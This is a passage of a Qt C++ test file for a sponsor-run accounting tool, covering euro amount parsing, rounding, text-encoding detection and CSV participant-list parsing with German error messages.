/*
 * Tests the path from sponsor-run lists to the finished accounts: amounts are read and rounded,
 * list bytes are decoded and parsed into participants and pledges, Settle joins these with lap
 * counts, and the result is written as three CSV tables or one workbook. The table-driven tests
 * flatten lists and errors into one line of text, so a row can expect either a result or a
 * message. Workbooks are unpacked again and their XML read back as cells. Tests that change the
 * locale, signals, limits or standard error do so in a child process, so the later tests keep the
 * original state. One fixture workbook is built on first use and shared through the test object.
 */
#include "output/textfile.h"
#include "platform/collation.h"
#include "platform/errors.h"
#include "sponsoring/listreader.h"
#include "sponsoring/lists.h"
#include "sponsoring/money.h"
#include "sponsoring/settlement.h"
#include "sponsoring/workbook.h"
#include "tests/support/testsupport.h"

#include <QDir>
#include <QFile>
#include <QMap>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>
#include <QXmlStreamReader>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <clocale>
#include <csignal>
#include <sys/mman.h>
#include <sys/resource.h>
#include <thread>
#include <unistd.h>

using namespace Qt::StringLiterals;
using namespace sponsoring;

namespace {

// SPONSORING_DATA must be defined by the build as a string literal: it is joined to "/" at compile
// time, so a path without quotes would not compile.
QString dataPath(const QString &name)
{
    return QStringLiteral(SPONSORING_DATA "/") + name;
}

// "Zeile N: message" for an error, so a table row names both; the spreadsheet's row beside the
// line when the two differ.
QString describe(const platform::AppError &e)
{
    // An error without a position reads "Zeile -1", which no table row expects, so a lost position
    // fails the test instead of crashing on an empty optional.
    const QString where = e.position() ? platform::LineText(*e.position()) : u"Zeile -1"_s;
    // The two-argument arg fills both markers in one pass. A "%2" inside the message, as in the
    // row "number holding a placeholder", therefore stays as it is.
    return u"%1: %2"_s.arg(where, e.message());
}

// Gives number|name|first name|class@line for each participant, joined by " / ". Missing texts
// leave nothing between the bars, as in "8|||@2", and an empty list gives an empty string. The
// line after "@" lets a row check line counting along with the content.
QString summary(const ParticipantList &list)
{
    QStringList out;
    for (const Participant &p : list.participants)
        out.append(u"%1|%2|%3|%4@%5"_s.arg(p.number).arg(p.name, p.firstName, p.className).arg(p.line));
    return out.join(u" / ");
}

// Gives number|sponsor|per lap|fixed|cap|address@line, with " Firma" behind it for a company. A
// pledge without a cap shows "-", so it can be told from a cap of zero, which shows "0,00".
QString summary(const SponsorList &list)
{
    QStringList out;
    for (const Pledge &p : list.pledges) {
        // Works on a copy, as the list is const. Line breaks become the two characters \n, which
        // keeps a pledge on one line and makes a break visible in the comparison.
        QString address = p.address;
        address.replace(u'\n', u"\\n"_s);
        out.append(u"%1|%2|%3|%4|%5|%6@%7"_s.arg(p.number)
                       .arg(p.sponsor, FormatCents(p.perLap), FormatCents(p.fixed),
                            p.cap ? FormatCents(*p.cap) : u"-"_s, address)
                       .arg(p.line)
                   + (p.company ? u" Firma"_s : QString()));
    }
    return out.join(u" / ");
}

// Lets a row expect a summary or an error text in the same column. Only AppError is turned into
// text; another exception passes through and fails the test.
template <typename Read>
QString readOrError(Read read)
{
    try {
        return read();
    } catch (const platform::AppError &e) {
        return describe(e);
    }
}

// Stops at the first zero byte, since it gets no length. Rows whose bytes hold zeros build their
// QByteArray with an explicit length instead.
QByteArray utf8(const char *text)
{
    return QByteArray(text);
}

// Writes the high byte of each UTF-16 unit first and puts no byte order mark in front, which is
// the case the reader has to refuse. Characters outside the Basic Multilingual Plane would go out
// as their two surrogates.
QByteArray utf16be(const QString &text)
{
    QByteArray bytes;
    for (const QChar c : text) {
        bytes.append(char(c.unicode() >> 8));
        bytes.append(char(c.unicode() & 0xFF));
    }
    return bytes;
}

// Unlike utf16be, starts with the byte order mark FF FE. Rows that need the text without a mark
// cut it off with mid(2).
QByteArray utf16le(const QString &text)
{
    QByteArray bytes("\xFF\xFE", 2);
    for (const QChar c : text) {
        bytes.append(char(c.unicode() & 0xFF));
        bytes.append(char(c.unicode() >> 8));
    }
    return bytes;
}

// Lap counts for the fixture lists, keyed by participant number. Recorded minus counted is 2 for
// number 1, 2 for number 3 and 1 for number 6, which is the 5 uncounted laps settlementFiles
// expects. Number 5 has no entry at all, so that a runner without counts is covered too.
LapCounts fixtureCounts()
{
    LapCounts counts;
    const struct {
        int number, recorded, counted;
    } laps[] = {{1, 10, 8}, {2, 6, 6}, {3, 8, 6}, {4, 6, 6}, {6, 3, 2}, {7, 5, 5}, {8, 5, 5}};
    for (const auto &l : laps) {
        counts.recorded[l.number] = l.recorded;
        counts.counted[l.number] = l.counted;
    }
    return counts;
}

// The cells of one sheet of an .xlsx: reference -> "n:value" for a number, "s:text" for a
// shared string, with the cell's style index after "#".
using Cells = QMap<QString, QString>;

// Runs the external unzip program, whose -p writes the member to standard output. A missing
// program, a wait of more than ten seconds or a failing exit code all give an empty array, so a
// test that looks for the absence of something has to check first that it got content.
QByteArray unzipMember(const QString &archive, const QString &member)
{
    QProcess unzip;
    unzip.start(u"unzip"_s, {u"-p"_s, archive, member});
    if (!unzip.waitForFinished(10000) || unzip.exitCode() != 0)
        return {};
    return unzip.readAllStandardOutput();
}

// Returns the workbook's shared strings in file order, because a text cell stores just the index
// of its string. The text is gathered over all t elements of one si, since formatted text may be
// split into several runs; adding an entry per t would shift the indexes that follow.
QStringList sharedStrings(const QByteArray &xml)
{
    QStringList strings;
    QXmlStreamReader reader(xml);
    QString current;
    while (!reader.atEnd()) {
        reader.readNext();
        if (reader.isStartElement() && reader.name() == u"si")
            current.clear();
        else if (reader.isStartElement() && reader.name() == u"t")
            current += reader.readElementText();
        else if (reader.isEndElement() && reader.name() == u"si")
            strings.append(current);
    }
    return strings;
}

// Reads one sheet in a single pass. A c element sets ref, type and style, and the v element inside
// it uses them, so these variables must live outside the loop. For example, a shared string with
// index 3 and style 2 becomes "s:", the fourth string, and "#2".
Cells sheetCells(const QByteArray &xml, const QStringList &strings)
{
    Cells cells;
    QXmlStreamReader reader(xml);
    QString ref, type, style;
    while (!reader.atEnd()) {
        reader.readNext();
        if (reader.isStartElement() && reader.name() == u"c") {
            ref = reader.attributes().value(u"r"_s).toString();
            type = reader.attributes().value(u"t"_s).toString();
            style = reader.attributes().value(u"s"_s).toString();
            // Stands until a v element replaces it. A cell that is written with a format but no
            // value thus reads "empty#" plus its style, while a cell missing from the sheet gives
            // an empty QString from the map.
            cells.insert(ref, u"empty#"_s + style);
        } else if (reader.isStartElement() && reader.name() == u"v") {
            const QString v = reader.readElementText();
            // QList::value gives an empty string for an index outside the list, so a broken
            // reference shows as a wrong cell instead of ending the program.
            cells.insert(ref, (type == u"s" ? u"s:"_s + strings.value(v.toInt()) : u"n:"_s + v) + u'#' + style);
        } else if (reader.isStartElement() && reader.name() == u"pane") {
            // The frozen pane is kept in the same map under a key that is no cell reference. One
            // frozen row gives "1/frozen".
            cells.insert(u"pane"_s,
                         reader.attributes().value(u"ySplit"_s).toString() + u'/'
                             + reader.attributes().value(u"state"_s).toString());
        }
    }
    return cells;
}

} // namespace

// Qt Test runs the private slots, and a slot named like a test with _data behind it fills the
// table for that test, which then runs once per row. The same object serves the whole run, so the
// members at the end carry the fixture workbook from one test to the next.
class TestSponsoring : public QObject {
    Q_OBJECT

private Q_SLOTS:
    // Rows for accepted amounts have an empty problem; refused ones have -1 cents and the reason.
    // The reasons are compared word for word, and sponsorList_data repeats them inside its own
    // messages, so a change of wording has to be made in both tables.
    void amount_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<qint64>("cents"); // -1: refused
        QTest::addColumn<QString>("problem");
        const QString form = u"erwartet wird eine Zahl wie 12,50, 1.000 oder 1.000,00 €"_s;
        const QString grouping = u"ein Punkt trennt nur Tausender, in Gruppen zu drei Ziffern wie in 1.000,00"_s;
        const QString decimals = u"nach dem Komma stehen höchstens zwei Ziffern"_s;
        const QString sign = u"Beträge stehen ohne Vorzeichen"_s;
        const QString limit = u"ein Betrag ist höchstens 1.000.000,00 €"_s;
        QTest::newRow("whole") << u"12"_s << qint64(1200) << QString();
        QTest::newRow("comma two") << u"12,50"_s << qint64(1250) << QString();
        // A point followed by one or two digits is a decimal point, followed by three it groups
        // thousands: "7.25" is 725 cents, but "12.345" is 1,234,500 cents.
        QTest::newRow("point one") << u"7.5"_s << qint64(750) << QString();
        QTest::newRow("point two") << u"7.25"_s << qint64(725) << QString();
        // Leading zeros are accepted in a plain number, but not in front of a grouping point, as
        // "01.000" shows further down.
        QTest::newRow("leading zeros") << u"007,05"_s << qint64(705) << QString();
        QTest::newRow("euro sign") << u"12,50 €"_s << qint64(1250) << QString();
        QTest::newRow("euro sign tight") << u"3€"_s << qint64(300) << QString();
        // Blanks and tabs behind the amount are ignored, while the row "leading blank" shows that
        // one in front is refused.
        QTest::newRow("EUR and blanks") << u"3 EUR \t"_s << qint64(300) << QString();
        QTest::newRow("zero") << u"0"_s << qint64(0) << QString();
        // The limit itself is allowed: 1,000,000 euros are 100,000,000 cents. The row "over limit
        // by a cent" tests the first value beyond it.
        QTest::newRow("limit") << u"1000000,00"_s << qint64(100000000) << QString();
        // As the letters print amounts, and as spreadsheets' currency formats export them.
        QTest::newRow("grouping") << u"1.000,00"_s << qint64(100000) << QString();
        QTest::newRow("grouping with euro sign") << u"1.000,00 €"_s << qint64(100000) << QString();
        QTest::newRow("grouping without decimals") << u"1.000 €"_s << qint64(100000) << QString();
        QTest::newRow("point before three digits groups") << u"12.345"_s << qint64(1234500) << QString();
        QTest::newRow("two groups") << u"1.000.000,00 €"_s << qint64(100000000) << QString();
        QTest::newRow("grouping, one decimal") << u"2.500,5"_s << qint64(250050) << QString();
        QTest::newRow("three-digit first group") << u"999.999,99"_s << qint64(99999999) << QString();
        // The blank between number and sign may be a no-break space (U+00A0) or, in the next row,
        // a narrow one (U+202F). Both look like a plain blank on screen but are different
        // characters to a parser.
        QTest::newRow("no-break space before the sign") << u"1.000,00\u00A0€"_s << qint64(100000) << QString();
        QTest::newRow("narrow no-break space") << u"5,00\u202F€"_s << qint64(500) << QString();
        QTest::newRow("symbol first") << u"€3"_s << qint64(300) << QString();
        QTest::newRow("symbol first, blank") << u"€ 5,00"_s << qint64(500) << QString();
        QTest::newRow("EUR first") << u"EUR 1.250,00"_s << qint64(125000) << QString();

        QTest::newRow("over limit by a cent") << u"1000000,01"_s << qint64(-1) << limit;
        QTest::newRow("grouped over limit") << u"1.000.000,01 €"_s << qint64(-1) << limit;
        // More digits than a 64-bit integer holds. The reading must report the limit and may
        // neither overflow into a valid amount nor call the form wrong.
        QTest::newRow("long digit run") << u"99999999999999999999999"_s << qint64(-1) << limit;
        QTest::newRow("three decimals") << u"12,345"_s << qint64(-1) << decimals;
        QTest::newRow("grouping, three decimals") << u"1.000,123"_s << qint64(-1) << decimals;
        QTest::newRow("separator without decimals") << u"12,"_s << qint64(-1) << form;
        QTest::newRow("point without decimals") << u"12."_s << qint64(-1) << form;
        QTest::newRow("grouping, comma without decimals") << u"1.000,"_s << qint64(-1) << form;
        QTest::newRow("no integer part") << u",50"_s << qint64(-1) << form;
        // A sign gets its own reason instead of the general one on the form. This holds for the
        // typographic minus U+2212 and for a sign behind the currency symbol as well.
        QTest::newRow("sign") << u"-1"_s << qint64(-1) << sign;
        QTest::newRow("plus") << u"+1"_s << qint64(-1) << sign;
        QTest::newRow("minus sign character") << u"\u22121,00"_s << qint64(-1) << sign;
        QTest::newRow("sign after symbol") << u"€ -5,00"_s << qint64(-1) << sign;
        QTest::newRow("group of two") << u"1.00,00"_s << qint64(-1) << grouping;
        QTest::newRow("group of four") << u"1.0000"_s << qint64(-1) << grouping;
        // Once one point has grouped, the next must group too: "00" after the second point is not
        // taken as decimals, although "7.25" reads that way with a single point.
        QTest::newRow("second group of two") << u"1.000.00"_s << qint64(-1) << grouping;
        QTest::newRow("second group of one") << u"1.000.5"_s << qint64(-1) << grouping;
        QTest::newRow("first group of four") << u"1234.567"_s << qint64(-1) << grouping;
        QTest::newRow("first group with a leading zero") << u"01.000"_s << qint64(-1) << grouping;
        // Refused instead of being read as half a euro or as 500 euros.
        QTest::newRow("zero before a group") << u"0.500"_s << qint64(-1) << grouping;
        // The comma is taken as the decimal separator wherever it stands, so the text after it is
        // what gets refused. In the next row the point stands before a comma and must therefore
        // group, which a single digit cannot.
        QTest::newRow("english grouping") << u"1,000.00"_s << qint64(-1) << decimals;
        QTest::newRow("comma after decimal point") << u"1.5,0"_s << qint64(-1) << grouping;
        QTest::newRow("two points") << u"1..000"_s << qint64(-1) << form;
        QTest::newRow("blank as group separator") << u"1 000,00"_s << qint64(-1) << form;
        QTest::newRow("eur lower case") << u"3 eur"_s << qint64(-1) << form;
        QTest::newRow("two symbols") << u"3 € €"_s << qint64(-1) << form;
        QTest::newRow("symbol on both sides") << u"€ 3 €"_s << qint64(-1) << form;
        QTest::newRow("symbol alone") << u"€"_s << qint64(-1) << form;
        QTest::newRow("leading blank") << u" 3"_s << qint64(-1) << form;
        // QChar::isDigit is true for this character as well, so the reader has to test for '0' to
        // '9'.
        QTest::newRow("arabic-indic digit") << u"\u0663"_s << qint64(-1) << form;
    }
    void amount()
    {
        QFETCH(QString, text);
        QFETCH(qint64, cents);
        QFETCH(QString, problem);
        const AmountReading read = ReadAmount(text);
        // -1 can stand for "no amount" because signs are refused, so no text reads as a negative
        // value.
        QCOMPARE(read.cents.value_or(-1), cents);
        QCOMPARE(read.problem, problem);
        // ParseAmount has to agree with ReadAmount on the value for accepted and refused texts
        // alike; it just gives no reason.
        QCOMPARE(ParseAmount(text).value_or(-1), cents);
    }

    // Pins down rounding to two decimals with halves going up. 1/8 is 0.125 and must give 0,13,
    // where rounding halves to even would give 0,12; 3/8 is 0.375 and gives 0,38 under both rules,
    // so the first of the two is the row that tells them apart.
    void hundredths_data()
    {
        QTest::addColumn<qint64>("numerator");
        QTest::addColumn<qint64>("denominator");
        QTest::addColumn<QString>("text");
        QTest::newRow("exact") << qint64(38) << qint64(10) << u"3,80"_s;
        QTest::newRow("half goes up") << qint64(1) << qint64(8) << u"0,13"_s;
        QTest::newRow("three eighths") << qint64(3) << qint64(8) << u"0,38"_s;
        QTest::newRow("below half") << qint64(1) << qint64(3) << u"0,33"_s;
        QTest::newRow("above half") << qint64(14) << qint64(3) << u"4,67"_s;
        QTest::newRow("zero") << qint64(0) << qint64(7) << u"0,00"_s;
        // FormatCents writes no thousands points, so large amounts stay plain digits; the
        // summaries of the list tests rely on this with "1000,00".
        QTest::newRow("large") << qint64(123456789) << qint64(1) << u"123456789,00"_s;
    }
    void hundredths()
    {
        QFETCH(qint64, numerator);
        QFETCH(qint64, denominator);
        QFETCH(QString, text);
        QCOMPARE(FormatCents(RoundedHundredths(numerator, denominator)), text);
    }

    // A byte order mark settles the encoding. Without one, the bytes are UTF-8 if the whole input
    // is strictly valid as such, and Windows-1252 otherwise. The rows go through both outcomes and
    // through the near misses that a lenient UTF-8 check would let pass.
    void decode_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("text");
        QTest::newRow("utf-8 mark") << QByteArray("\xEF\xBB\xBFWei\xC3\x9F") << u"Weiß"_s;
        // With a mark there is no way back to Windows-1252: the bad byte becomes U+FFFD, not the
        // "ÿ" that FF means there. The literal is split because a hex escape takes in all hex
        // digits that follow, so the "a" would otherwise become part of \xBF.
        QTest::newRow("utf-8 mark, invalid byte") << QByteArray("\xEF\xBB\xBF"
                                                                "a\xFFz")
                                                  << u"a\uFFFDz"_s;
        QTest::newRow("valid utf-8 without mark") << QByteArray("Gr\xC3\xB6\xC3\x9F"
                                                                "e")
                                                  << u"Größe"_s;
        // F6 followed by DF cannot occur in UTF-8, so the whole text is read as Windows-1252,
        // where the byte 80 is the euro sign.
        QTest::newRow("windows-1252") << QByteArray("Gr\xF6\xDF"
                                                    "e \x80")
                                      << u"Größe €"_s;
        // Windows-1252 assigns no character to these five byte values. Each becomes U+FFFD, so the
        // loss can be seen.
        QTest::newRow("windows-1252 unassigned")
            << QByteArray("a\x81\x8D\x8F\x90\x9Dz") << u"a\uFFFD\uFFFD\uFFFD\uFFFD\uFFFDz"_s;
        QTest::newRow("utf-8 without mark, outside the plane")
            << QByteArray("M\xC3\xBCller \xF0\x9F\x8F\x83;\xF0\x9D\x84\x9E \xC3\x9F")
            << u"Müller \U0001F3C3;\U0001D11E ß"_s;
        // The first byte beyond ASCII comes after 200 plain ones, so a check that looks at the
        // start alone would not see what decides the encoding.
        QTest::newRow("utf-8 without mark, emoji after a long run")
            << QByteArray(200, 'a') + "\xF0\x9F\x98\x80\xC3\xA4" << QString(200, u'a') + u"\U0001F600ä"_s;
        // ED A0 80 would be the surrogate U+D800, which UTF-8 forbids. The three bytes are
        // therefore read one by one as Windows-1252.
        QTest::newRow("encoded surrogate is not utf-8") << QByteArray("\xED\xA0\x80") << u"\u00ED\u00A0\u20AC"_s;
        QTest::newRow("encoded surrogate pair is not utf-8")
            << QByteArray("\xC3\xA4\xED\xA0\xBD\xED\xB8\x80") << u"Ã¤\u00ED\u00A0½\u00ED¸€"_s;
        // C0 AF spells "/" in two bytes where one is enough. Strict UTF-8 forbids such long forms,
        // so one of them sends the whole input to Windows-1252, including the valid C3 A4 behind
        // it.
        QTest::newRow("overlong form is not utf-8") << QByteArray("\xC0\xAF\xC3\xA4") << u"À¯Ã¤"_s;
        QTest::newRow("overlong three-byte form is not utf-8") << QByteArray("\xE0\x80\xAF") << u"à€¯"_s;
        // F4 90 80 80 would be U+110000, one past the last code point. In Windows-1252 the byte 90
        // is unassigned, hence the U+FFFD in the middle.
        QTest::newRow("above U+10FFFF is not utf-8") << QByteArray("\xF4\x90\x80\x80") << u"ô\uFFFD€€"_s;
        QTest::newRow("emoji cut short is not utf-8") << QByteArray("\xC3\xA4\xF0\x9F\x98") << u"Ã¤ðŸ˜"_s;
        // The length is given because the text holds zero bytes, at which a plain C string would
        // end.
        QTest::newRow("utf-16 le") << QByteArray("\xFF\xFEN\0r\0", 6) << u"Nr"_s;
        QTest::newRow("utf-16 be") << QByteArray("\xFE\xFF\0N\0r", 6) << u"Nr"_s;
        // Five bytes: the mark, one whole unit and half of another. The half becomes U+FFFD
        // instead of being dropped silently.
        QTest::newRow("utf-16 odd last byte") << QByteArray("\xFF\xFEN\0r", 5) << u"N\uFFFD"_s;
        // D800 without its second half is replaced, while the next row shows that the complete
        // pair D83D DE00 stays one character.
        QTest::newRow("utf-16 lone surrogate") << QByteArray("\xFF\xFE\x00\xD8x\0", 6) << u"\uFFFDx"_s;
        QTest::newRow("utf-16 pair kept") << QByteArray("\xFF\xFE\x3D\xD8\x00\xDE", 6) << u"\U0001F600"_s;
        QTest::newRow("empty") << QByteArray() << QString();
    }
    void decode()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, text);
        QCOMPARE(DecodeListBytes(bytes), text);
    }

    // A list in UTF-8 without a mark keeps every character, those outside the Basic
    // Multilingual Plane and the umlauts beside them, through the reader into the tables.
    void utf8WithoutMarkRoundTrips()
    {
        const QByteArray participants = "Nr;Name;Vorname;Klasse\r\n"
                                        "1;M\xC3\xBCller \xF0\x9F\x8F\x83;J\xC3\xBCrgen;5a \xF0\x9F\x9A\x80\r\n";
        const QByteArray sponsors = "Nr;Sponsor;Betrag je Runde;Anschrift\r\n"
                                    "1;Oma \xE2\x9D\xA4\xEF\xB8\x8F \xF0\x9F\x91\xB5;1;\"Stra\xC3\x9F"
                                    "e 1\r\n\xF0\x9D\x95\x8F\xC3\xB6rth\"\r\n";
        const ParticipantList p = ReadParticipantList(participants, u"t.csv"_s);
        const SponsorList s = ReadSponsorList(sponsors, u"s.csv"_s);
        QCOMPARE(summary(p), u"1|Müller \U0001F3C3|Jürgen|5a \U0001F680@2"_s);
        QCOMPARE(summary(s), u"1|Oma \u2764\uFE0F \U0001F475|1,00|0,00|-|Straße 1\\n\U0001D54F\u00F6rth@2"_s);
        // Two recorded laps, both counted, at 1 euro per lap: the participant's row must end in 2
        // counted, 0 uncounted and 2,00.
        LapCounts counts;
        counts.recorded[1] = counts.counted[1] = 2;
        // The files come in a fixed order, which the tests use by index: 0 is the participants'
        // table, 1 the sponsors' and 2 the classes'.
        const std::vector<NamedBytes> files = EncodeSettlementCsv(Settle(p, s, counts, platform::Collator("root")));
        QVERIFY(
            files[0].bytes.contains("1;M\xC3\xBCller \xF0\x9F\x8F\x83;J\xC3\xBCrgen;5a \xF0\x9F\x9A\x80;2;0;2,00\r\n"));
        // The address came in with CR LF inside its quotes and goes out with LF alone, because the
        // reader turns breaks within a field into a single LF.
        QVERIFY(files[1].bytes.contains("Oma \xE2\x9D\xA4\xEF\xB8\x8F \xF0\x9F\x91\xB5;\"Stra\xC3\x9F"
                                        "e 1\n\xF0\x9D\x95\x8F\xC3\xB6rth\";1;"));
    }

    // The expected column holds the list's summary for good input and "Zeile N: message" for bad
    // input. Most line numbers here come from counting the literal by hand, so adding a line to a
    // row's bytes changes its expectation.
    void participantList_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("expected");
        QTest::newRow("semicolons, CR LF") << utf8("Nr;Name;Vorname;Klasse\r\n1;Berg;Anna;5a\r\n2;Klein;Ben;5b\r\n")
                                           << u"1|Berg|Anna|5a@2 / 2|Klein|Ben|5b@3"_s;
        QTest::newRow("commas, LF, no final break") << utf8("Nr,Name\n7,Roth") << u"7|Roth||@2"_s;
        // Covers CR alone as line end together with TAB as separator. The blanks around the
        // unquoted fields are trimmed.
        QTest::newRow("tab separates, CR") << utf8("Nr\tName\r 5\t Stein \r") << u"5|Stein||@2"_s;
        // The header decides the separator. With ";" there, a TAB is just a blank and is trimmed
        // from both ends of a field.
        QTest::newRow("tab is a blank beside semicolons") << utf8("Nr;Name\n\t3\t;\tVogel\t\n") << u"3|Vogel||@2"_s;
        QTest::newRow("header after blank and separator lines")
            << utf8("\n ;;; \n,\t,\nNr;Name\n4;Zorn\n") << u"4|Zorn||@5"_s;
        QTest::newRow("header names ignore case and blanks")
            << utf8("  nR ; \" NAME \";KLASSE\n1;Berg;5a\n") << u"1|Berg||5a@2"_s;
        QTest::newRow("header case folding beyond ascii")
            << utf8("NR;Name;VORNAME;KLASSE\n1;B;\xC3\x96;c\n") << u"1|B|Ö|c@2"_s;
        QTest::newRow("first matching column wins") << utf8("Nr;Name;name\n1;erste;zweite\n") << u"1|erste||@2"_s;
        // The record ends before the columns for the name, first name and class; the missing
        // fields are read as empty, not refused.
        QTest::newRow("other columns ignored, short row")
            << utf8("Geburtstag;Nr;Name;Vorname;Klasse\n1.1.;8\n") << u"8|||@2"_s;
        // Blanks around the quotes are dropped and blanks inside them kept, so the second name is
        // still "  Roth ". A separator and doubled quotes inside quotes belong to the text.
        QTest::newRow("quoted fields") << utf8("Nr;Name\n\"1\";\"Schmidt; \"\"Dr.\"\"\"\n2; \"  Roth \" \n")
                                       << u"1|Schmidt; \"Dr.\"||@2 / 2|  Roth ||@3"_s;
        QTest::newRow("line break in quotes counts as a line")
            << utf8("Nr;Name\n1;\"zwei\r\nZeilen\"\n2;x\n") << u"1|zwei\nZeilen||@2 / 2|x||@4"_s;
        QTest::newRow("empty records skipped") << utf8("Nr;Name\n;;\n\"\";\"\"\n\n1;a\n") << u"1|a||@5"_s;
        QTest::newRow("leading zeros") << utf8("Nr\n0042\n") << u"42|||@2"_s;
        QTest::newRow("utf-16 with tabs") << utf16le(u"Nr\tName\r\n3000\tWeiß\r\n"_s) << u"3000|Weiß||@2"_s;
        QTest::newRow("header only") << utf8("Nr;Name\r\n") << QString();

        QTest::newRow("empty file lacks Nr") << QByteArray() << u"Zeile 1: Die Spalte ''Nr'' fehlt."_s;
        QTest::newRow("only separators lack Nr") << utf8(";;\n;\n") << u"Zeile 1: Die Spalte ''Nr'' fehlt."_s;
        QTest::newRow("missing Nr at the header's line")
            << utf8("\n\nNummer;Name\n1;a\n") << u"Zeile 3: Die Spalte ''Nr'' fehlt."_s;
        QTest::newRow("number with a letter")
            << utf8("Nr;Name\n1;a\n12a;b\n") << u"Zeile 3: ''12a'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        QTest::newRow("number zero") << utf8("Nr\n0\n")
                                     << u"Zeile 2: ''0'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        QTest::newRow("number above range")
            << utf8("Nr\n3001\n") << u"Zeile 2: ''3001'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        // The text from the list must reach the message unchanged, even though it looks like one
        // of QString's place markers.
        QTest::newRow("number holding a placeholder")
            << utf8("Nr\n%2\n") << u"Zeile 2: ''%2'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        QTest::newRow("number with sign")
            << utf8("Nr\n+5\n") << u"Zeile 2: ''+5'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        // An empty number is an error as soon as the record holds something else. The record is
        // skipped only if all its fields are empty.
        QTest::newRow("empty number beside a name")
            << utf8("Nr;Name\n;Berg\n") << u"Zeile 2: '''' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        QTest::newRow("duplicate at its second line")
            << utf8("Nr;Name\n7;a\n\n007;b\n") << u"Zeile 4: Die Teilnehmernummer ''007'' steht schon in Zeile 2."_s;
        QTest::newRow("duplicate after a field over two lines")
            << utf8("Nr;Name\n1;\"a\nb\"\n1;c\n")
            << u"Zeile 4 (Zeile 3 der Tabelle): Die Teilnehmernummer ''1'' steht schon in Zeile 2."_s;
        QTest::newRow("duplicate names both rows")
            << utf8("Nr;Name\n1;\"a\nb\"\n2;\"c\nd\"\n2;e\n")
            << u"Zeile 6 (Zeile 4 der Tabelle): Die Teilnehmernummer ''2'' steht schon in Zeile 4 (Zeile 3 der "
               u"Tabelle)."_s;
        QTest::newRow("unclosed quote after a field over two lines")
            << utf8("Nr;Name\n1;\"a\nb\"\n2;\"c\n")
            << u"Zeile 4 (Zeile 3 der Tabelle): Ein Anführungszeichen wird bis zum Ende der Datei nicht geschlossen."_s;
        // Rows before the header and empty rows are rows of the spreadsheet too.
        QTest::newRow("rows left out are counted")
            << utf8("\n;;\nNr;Name\n1;\"a\nb\"\n;\n2;\"x\"y\n")
            << u"Zeile 7 (Zeile 6 der Tabelle): ''y'' steht nach dem schließenden Anführungszeichen eines Feldes."_s;
        QTest::newRow("line after a multi-line field")
            << utf8("Nr;Name\n1;\"a\nb\nc\"\nx;d\n")
            << u"Zeile 5 (Zeile 3 der Tabelle): ''x'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        // The error names the line in which the open record begins, as the end of the file would
        // not help to find the quote.
        QTest::newRow("unclosed quote at the record's line")
            << utf8("Nr;Name\n1;a\n2;\"b\n\n")
            << u"Zeile 3: Ein Anführungszeichen wird bis zum Ende der Datei nicht geschlossen."_s;
        QTest::newRow("text after a closing quote")
            << utf8("Nr;Name\n1;\"a\" b;c\n")
            << u"Zeile 2: ''b'' steht nach dem schließenden Anführungszeichen eines Feldes."_s;
        QTest::newRow("utf-16 le without mark")
            << utf16le(u"Nr;Name\r\n1;Berg\r\n"_s).mid(2)
            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
               u"Markierung speichern."_s;
        QTest::newRow("utf-16 be without mark")
            << utf16be(u"Nr;Name\r\n1;Weiß\r\n"_s)
            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
               u"Markierung speichern."_s;
        // The euro sign is U+20AC, so its high byte is 20 and not zero. Detection may not require
        // a zero in the high half of each unit.
        QTest::newRow("utf-16 le without mark, a euro sign in the first units")
            << utf16le(u"Nr;Name;Betrag €\r\n"_s).mid(2)
            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
               u"Markierung speichern."_s;
        QTest::newRow("one utf-16 character without mark")
            << QByteArray("N\0", 2)
            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
               u"Markierung speichern."_s;
        // Zero bytes stand at even and at odd offsets here, which fits neither byte order of
        // mostly Latin text. The bytes are then read as an ordinary list, and the missing column
        // is what gets reported.
        QTest::newRow("zero bytes at both halves are no utf-16")
            << QByteArray("PK\x03\x04\x14\0\0\0\x08\0", 10) << u"Zeile 1: Die Spalte ''Nr'' fehlt."_s;
        // The explicit length keeps the zero byte in the input, and the _s literal keeps it in the
        // expected text, because it carries its own length.
        QTest::newRow("a zero byte in a utf-8 list is no utf-16")
            << QByteArray("Nr;Name\n1;a\0b\n", 14) << u"1|a\0b||@2"_s;

        // The marker is filled with the column name by each row. The long text stands in the
        // second record so that the expected line, 3, differs from the first record's.
        const QString tooLong = u"Zeile 3: Der Text in Spalte \"%1\" ist zu lang (höchstens 100 Zeichen)."_s;
        const QByteArray hundred(100, 'x');
        const QByteArray emoji = "\xF0\x9F\x98\x80";
        QTest::newRow("name of 100 characters")
            << ("Nr;Name\n1;" + hundred + "\n") << u"1|%1||@2"_s.arg(QString(100, u'x'));
        // The limit counts characters, not storage: 100 of these emoji are 200 UTF-16 units and
        // 400 bytes, and still fit.
        QTest::newRow("name of 100 characters outside the plane")
            << ("Nr;Name\n1;" + emoji.repeated(100) + "\n") << u"1|%1||@2"_s.arg(u"\U0001F600"_s.repeated(100));
        QTest::newRow("name of 101 characters") << ("Nr;Name\n1;a\n2;" + hundred + "y\n") << tooLong.arg(u"Name"_s);
        QTest::newRow("name of 101 characters outside the plane")
            << ("Nr;Name\n1;a\n2;" + emoji.repeated(101) + "\n") << tooLong.arg(u"Name"_s);
        QTest::newRow("name of 101 characters with umlauts")
            << ("Nr;Name\n1;a\n2;" + QByteArray("\xC3\xA4").repeated(101) + "\n") << tooLong.arg(u"Name"_s);
        // Blanks inside quotes belong to the text, so 100 letters and one blank make 101
        // characters.
